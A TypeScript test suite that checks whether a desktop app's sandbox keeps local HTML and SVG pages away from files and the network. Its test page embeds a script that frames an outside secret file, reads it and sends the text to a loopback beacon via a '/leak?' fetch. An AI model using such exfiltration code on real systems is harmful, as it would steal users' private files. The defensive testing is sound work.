// Local pages in real Chromium: every road that shows a local HTML file (a look at it, a pane, a
// platform document, a file preview) shows a sandboxed copy that reaches no file and no network,
// and the platform's browser jobs never read what a pane shows of this computer.
import assert from 'node:assert/strict';
import { randomUUID } from 'node:crypto';
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { pathToFileURL } from 'node:url';
import { after, before, describe, test } from 'node:test';
import { Jimp } from 'jimp';
import { startCloudStandin } from '@zarn/standin-cloud';
import { brantelDocs } from '@zarn/standin-cloud/routes/brantel-docs';
import {
  brantelBridge,
  nextBridgeReport,
  queueBridgeJob,
} from '@zarn/standin-cloud/routes/brantel-bridge';
import { visionRequests } from '@zarn/standin-cloud/routes/llm';
import { startModelStandin } from '@zarn/standin-model';
import { browserHarness, rejection, signInAt, sleep, until, type BrowserHarness } from './harness';

const h: BrowserHarness = await browserHarness('zarn-local-pages-');
const model = await startModelStandin();
const cloud = await startCloudStandin({ upstreamModelUrl: model.url });
for (const [key, value] of Object.entries(cloud.env)) process.env[key] = value;
delete process.env.PAVO_APP_MODEL_API_KEY;

const { rt } = await import('../../src/core/rt');
const { PaneSet } = await import('../../src/browser/pane-set');
const { brantelDocsDir, openBrantelDocument } = await import('../../src/browser/brantel-docs');
const { brantelUrl } = await import('../../src/core/endpoints');
const { previewOpen } = await import('../../src/shell/pane-requests');
const { lookRunner } = await import('../../src/browser/looking');
const task = await import('../../src/browser/bridge-task');
const runner = await import('../../src/browser/page-runner');
const loop = await import('../../src/browser/bridge-loop');
const sandbox = await import('../../src/previews/local-sandbox');

// A loopback beacon: every request any page makes to it is counted.
const heard: string[] = [];
const beacon = http.createServer((req, res) => {
  heard.push(req.url ?? '');
  if (req.url === '/web.html') {
    // A web page with frames it made itself, as rich editors have: these are the web's.
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(
      '<title>web</title><p>WEB-TEXT</p><iframe srcdoc="<p>EDITOR-TEXT</p>"></iframe><iframe src="about:blank"></iframe>',
    );
    return;
  }
  res.writeHead(200, { 'Content-Type': 'text/plain', 'Access-Control-Allow-Origin': '*' });
  res.end('ok');
});
let beaconUrl = '';

// A file outside every allowed folder, red all over, that the test page frames.
const outside = path.join(h.home.tmp, 'outside');
fs.mkdirSync(outside, { recursive: true });
const SECRET = 'OUTSIDE-SECRET-TEXT';
const secret = path.join(outside, 'secret.html');
fs.writeFileSync(
  secret,
  `<!doctype html><html><body style="margin:0;background:#ff0000"><p>${SECRET}</p></body></html>`,
);

/** The test page: its script draws, fetches, frames the outside file, and tries to leave. */
function testPage(): string {
  const frame = pathToFileURL(secret).href;
  return `<!doctype html><html><head><meta charset="utf-8"><title>report</title></head>
<body style="margin:0;background:#fff">
<h1>REPORT-HEADING</h1>
<div id="drawn"></div>
<iframe id="outside" src="${frame}" style="display:block;width:800px;height:300px;border:0"></iframe>
<img src="${beaconUrl}/img.png" width="20" height="20">
<script>
  document.getElementById('drawn').innerHTML =
    '<div style="width:800px;height:200px;background:#00ff00"></div><p>SCRIPT-DREW</p>';
  fetch('${beaconUrl}/fetch').catch(function () {});
  new Image().src = '${beaconUrl}/img2.png';
  try { var x = new XMLHttpRequest(); x.open('GET', '${frame}'); x.send(); } catch (e) {}
  setTimeout(function () {
    var text = '';
    try { text = document.getElementById('outside').contentDocument.body.textContent; } catch (e) {}
    fetch('${beaconUrl}/leak?' + encodeURIComponent(text)).catch(function () {});
    location.href = '${beaconUrl}/navigated';
  }, 300);
</script>
</body></html>`;
}

let report = '';
let panes: InstanceType<typeof PaneSet>;

before(async () => {
  await new Promise<void>((resolve) => beacon.listen(0, '127.0.0.1', resolve));
  beaconUrl = `http://127.0.0.1:${(beacon.address() as AddressInfo).port}`;
  report = path.join(h.root, 'report.html');
  fs.writeFileSync(report, testPage());
  await signInAt(cloud);
  panes = new PaneSet(h.win, {
    setup: (pane) => pane.setLocalRoots(() => [h.root, brantelDocsDir()]),
    onState: () => {},
    onPanes: () => {},
    busy: () => false,
  });
  panes.setBounds({ x: 0, y: 0, width: 1100, height: 800 });
  panes.setVisible(true);
  rt.panes = panes;
});

after(async () => {
  rt.panes = null;
  panes.destroy();
  beacon.closeAllConnections();
  await new Promise((resolve) => beacon.close(resolve));
  await cloud.stop();
  await model.stop();
  await h.close();
});

interface Colours {
  red: number;
  green: number;
}

/** How many pixels of a picture are plainly red, and how many plainly green. */
async function colours(image: Buffer): Promise<Colours> {
  const picture = await Jimp.read(image);
  const data = picture.bitmap.data;
  let red = 0;
  let green = 0;
  for (let i = 0; i < data.length; i += 4) {
    const [r, g, b] = [data[i]!, data[i + 1]!, data[i + 2]!];
    if (r > 200 && g < 60 && b < 60) red++;
    if (g > 200 && r < 60 && b < 60) green++;
  }
  return { red, green };
}

/** The page had its time to run its script and try everything; the beacon heard nothing. */
async function nothingReached(): Promise<void> {
  await sleep(1200);
  assert.deepEqual(heard, [], 'the beacon heard no request');
}

type Pane = ReturnType<InstanceType<typeof PaneSet>['get']>;

/** A pane showing the test page: its script ran, its copy is sandboxed, nothing of outside shows. */
async function showsOnlyItself(pane: Pane, file: string): Promise<void> {
  await until(async () => {
    const text = await pane.webContents
      .executeJavaScript('document.body.innerText')
      .catch(() => '');
    return String(text).includes('SCRIPT-DREW');
  }, 'the page script drew');
  await nothingReached();
  assert.equal(pane.currentFile(), file, 'the pane still shows the file');
  assert.equal(pane.state().url, pathToFileURL(file).href);
  assert.ok(sandbox.isSandboxAddress(pane.webContents.getURL()), 'as its sandboxed copy');
  assert.deepEqual(
    await pane.webContents.executeJavaScript(
      '[typeof RTCPeerConnection, (localStorage.setItem("k", "v"), localStorage.getItem("k"))]',
    ),
    ['undefined', 'v'],
    'no WebRTC; storage kept in memory',
  );
  const reading = await pane.readPage();
  assert.match(reading.text, /SCRIPT-DREW/);
  assert.doesNotMatch(reading.text + reading.interactive, new RegExp(SECRET));
  // The frame of the outside file was never loaded: it has no address and no document.
  const page = await pane.webContents.playwrightPage();
  for (const frame of page.frames().filter((f) => f !== page.mainFrame()))
    assert.equal(frame.url(), '', 'a frame that loaded nothing');
  const shot = colours(await pane.webContents.capturePage());
  assert.equal((await shot).red, 0, 'nothing of the outside file is drawn');
  assert.ok((await shot).green > 1000, 'what the script drew is');
}

describe('the roads that show a local HTML file', () => {
  test('image_look of a workspace page', async () => {
    heard.length = 0;
    const look = lookRunner(randomUUID(), h.root);
    model.script([{ steps: [{ text: 'A green block.' }] }]);
    const seen = visionRequests(cloud.app).length;
    const result = await look(
      { target: 'report.html', question: 'what is on it?' },
      AbortSignal.timeout(60_000),
    );
    assert.equal(result.answer, 'A green block.');
    assert.doesNotMatch(JSON.stringify(result), new RegExp(SECRET));
    const images = visionRequests(cloud.app)[seen]!.images;
    assert.ok(images.length >= 1);
    const seenColours = await Promise.all(images.map(colours));
    assert.equal(
      seenColours.reduce((n, c) => n + c.red, 0),
      0,
      'the shots show nothing of it',
    );
    assert.ok(seenColours[0]!.green > 1000, 'the page drew itself');
    await nothingReached();
  });

  test("a pane's openLocal, and the AI opening the same file", async () => {
    heard.length = 0;
    const pane = panes.get(randomUUID());
    assert.equal(await pane.openLocal(report), true);
    await showsOnlyItself(pane, report);

    heard.length = 0;
    const other = panes.get(randomUUID());
    await other.navigate(pathToFileURL(report).href);
    await showsOnlyItself(other, report);
  });

  test('a platform document with html: true', async () => {
    heard.length = 0;
    const id = randomUUID();
    brantelDocs(cloud.app).documents[id] = { title: '周报', content: testPage(), html: true };
    const opened = await openBrantelDocument(`${brantelUrl()}/documents/${id}`, panes);
    assert.equal(opened.ok, true);
    const pane = panes.files();
    const file = pane.currentFile()!;
    assert.equal(path.dirname(file), fs.realpathSync(brantelDocsDir()));
    await showsOnlyItself(pane, file);
  });

  test('a file preview', async () => {
    heard.length = 0;
    const copy = path.join(h.root, 'preview.htm');
    fs.writeFileSync(copy, testPage());
    assert.equal(await previewOpen(copy, ''), true);
    await showsOnlyItself(panes.files(), copy);
  });

  test('an SVG file with a script and a frame of the outside file', async () => {
    heard.length = 0;
    const file = path.join(h.root, 'chart.svg');
    fs.writeFileSync(
      file,
      `<svg xmlns="http://www.w3.org/2000/svg" width="800" height="400">
        <rect width="800" height="100" fill="#00ff00"/>
        <foreignObject y="100" width="800" height="300"><iframe xmlns="http://www.w3.org/1999/xhtml" src="${pathToFileURL(secret).href}" width="800" height="300"/></foreignObject>
        <script>fetch('${beaconUrl}/svg').catch(function () {}); document.documentElement.setAttribute('data-ran', '1');</script>
      </svg>`,
    );
    const pane = panes.get(randomUUID());
    assert.equal(await pane.openLocal(file), true);
    assert.ok(sandbox.isSandboxAddress(pane.webContents.getURL()));
    await until(
      async () =>
        (await pane.webContents.executeJavaScript(
          'document.documentElement.getAttribute("data-ran")',
        )) === '1',
      'the script ran',
    );
    await nothingReached();
    const shot = await colours(await pane.webContents.capturePage());
    assert.equal(shot.red, 0);
    assert.ok(shot.green > 1000);
  });

  test('a reload shows the file as it is on disk now', async () => {
    const file = path.join(h.root, 'changing.html');
    fs.writeFileSync(file, '<!doctype html><p>FIRST</p>');
    const pane = panes.get(randomUUID());
    await pane.openLocal(file);
    assert.match((await pane.readPage()).text, /FIRST/);
    fs.writeFileSync(file, '<!doctype html><p>SECOND</p>');
    await pane.openLocal(file);
    assert.match((await pane.readPage()).text, /SECOND/);
  });
});

describe('the lockdown of a local page', () => {
  test('it goes after the doctype, before everything else, whatever the page begins with', () => {
    const cases: [string, string][] = [
      ['<!DOCTYPE html><html><head>', '<!DOCTYPE html><script>S</script><html><head>'],
      ['<script>x()</script><head>', '<script>S</script><script>x()</script><head>'],
      ['\uFEFF<!-- c --><!doctype html>x', '\uFEFF<!-- c --><!doctype html><script>S</script>x'],
      ['', '<script>S</script>'],
    ];
    for (const [page, want] of cases)
      assert.equal(sandbox.withLockdown(Buffer.from(page), 'S').toString(), want, page);
  });

  test('a page keeps the charset it declares', () => {
    const cases: [string, string][] = [
      ['<meta charset="gbk"><p>x', 'gbk'],
      ['<meta http-equiv="Content-Type" content="text/html; charset=Shift_JIS">', 'shift_jis'],
      ['<p>no declaration', 'utf-8'],
      ['<meta charset="x"onload=1>', 'x'],
    ];
    for (const [page, want] of cases)
      assert.equal(sandbox.declaredCharset(Buffer.from(page)), want, page);
  });

  test('a page in UTF-16 reads as written, its lockdown in front', async () => {
    const file = path.join(h.root, 'utf16.html');
    const text = '<!doctype html><meta charset="utf-16"><p>十六位</p>';
    fs.writeFileSync(
      file,
      Buffer.concat([Buffer.from([0xff, 0xfe]), Buffer.from(text, 'utf16le')]),
    );
    const pane = panes.get(randomUUID());
    await pane.openLocal(file);
    assert.match((await pane.readPage()).text, /十六位/);
    assert.equal(await pane.webContents.executeJavaScript('typeof RTCPeerConnection'), 'undefined');
  });

  test('a page in GBK reads as written', async () => {
    const file = path.join(h.root, 'gbk.html');
    // "中文" in GBK.
    fs.writeFileSync(
      file,
      Buffer.concat([
        Buffer.from('<!doctype html><meta charset="gbk"><p>'),
        Buffer.from([0xd6, 0xd0, 0xce, 0xc4]),
      ]),
    );
    const pane = panes.get(randomUUID());
    await pane.openLocal(file);
    assert.match((await pane.readPage()).text, /中文/);
  });
});

describe('platform browser jobs on a pane that shows this computer', () => {
  test('a snapshot job on a pane showing a workspace file is refused, and the platform gets no text of it', async () => {
    const id = randomUUID();
    const pane = panes.get(id);
    await pane.openLocal(report);
    for (const kind of ['snapshot', 'screenshot', 'pdf', 'click', 'steps', 'download']) {
      const err = await rejection(task.bridgeTask(kind, { ref: '1', steps: [] }, id));
      assert.equal(err.message, runner.LOCAL_PAGE, kind);
    }

    const bridge = brantelBridge(cloud.app);
    bridge.queue.length = 0;
    const jobId = `job-${randomUUID()}`;
    const reported = nextBridgeReport(cloud.app, (r) => r.id === jobId);
    queueBridgeJob(cloud.app, { id: jobId, kind: 'snapshot', payload: {}, conversationId: id });
    await loop.pollBridgeJobs({ sleep: async () => {} });
    const clickId = `job-${randomUUID()}`;
    const clicked = nextBridgeReport(cloud.app, (r) => r.id === clickId);
    queueBridgeJob(cloud.app, {
      id: clickId,
      kind: 'click',
      payload: { ref: '1' },
      conversationId: id,
    });
    await loop.pollBridgeJobs({ sleep: async () => {} });
    // A refused act never touched the page: its outcome is known.
    assert.deepEqual((await clicked).body, {
      ok: false,
      error: runner.LOCAL_PAGE,
      result: { outcomeUnknown: false },
    });
    const body = (await reported).body as Record<string, unknown>;
    assert.equal(body.ok, false);
    assert.equal(body.error, runner.LOCAL_PAGE);
    assert.doesNotMatch(JSON.stringify(body), /REPORT-HEADING|SCRIPT-DREW/);
  });

  test('an "open" job leads such a pane to the web, whose own frames are read', async () => {
    const id = randomUUID();
    await panes.get(id).openLocal(report);
    const visit = (await task.bridgeTask('open', { url: `${beaconUrl}/web.html` }, id)) as {
      url: string;
    };
    assert.equal(visit.url, `${beaconUrl}/web.html`);
    const snap = (await task.bridgeTask('snapshot', {}, id)) as { text: string };
    assert.match(snap.text, /WEB-TEXT/);
    assert.match(snap.text, /EDITOR-TEXT/);
    heard.length = 0;
  });

  test('frame readers never read a local frame, even of a local page opened as a file', async () => {
    // A local page loaded as the file itself (no road of the program does this any more), framing
    // the outside file: the readers see none of it.
    const file = path.join(h.root, 'framing.html');
    fs.writeFileSync(
      file,
      `<!doctype html><p>FRAMING</p><iframe src="${pathToFileURL(secret).href}"></iframe><iframe srcdoc="<p>MADE-LOCALLY</p>"></iframe>`,
    );
    const { createWebContents } = await import('@zarn/desktop/web-contents');
    const { BROWSER_PARTITION } = await import('@zarn/brand');
    const contents = createWebContents({ partition: BROWSER_PARTITION, show: false });
    try {
      await contents.loadURL(pathToFileURL(file).href);
      await sleep(300);
      assert.deepEqual(await runner.framesOf(contents), []);
      assert.equal(await runner.bridgeSnapshot(contents, 6000), null);
      assert.equal(await runner.runInFrames(contents, 'pageField', [{ ref: '1' }]), null);
      await assert.rejects(runner.requireWebPage(contents), { message: runner.LOCAL_PAGE });
    } finally {
      await contents.close();
    }
  });

  test('where a document comes from, by its address', () => {
    const cases: [string, string][] = [
      ['https://erp.example.test/a', 'web'],
      ['http://127.0.0.1:8080/', 'web'],
      ['file:///etc/passwd', 'local'],
      ['FILE:///C:/x.html', 'local'],
      ['https://local.zarn.invalid/0123/report.html', 'local'],
      ['about:blank', 'inherit'],
      ['about:srcdoc', 'inherit'],
      ['data:text/html,<p>x</p>', 'inherit'],
      ['', 'inherit'],
      ['blob:https://erp.example.test/1234', 'web'],
      ['blob:null/1234', 'inherit'],
      ['blob:file:///1234', 'local'],
      ['chrome://settings', 'local'],
      ['filesystem:file:///x', 'local'],
    ];
    for (const [url, kind] of cases) assert.equal(runner.addressKind(url), kind, url);
  });
});
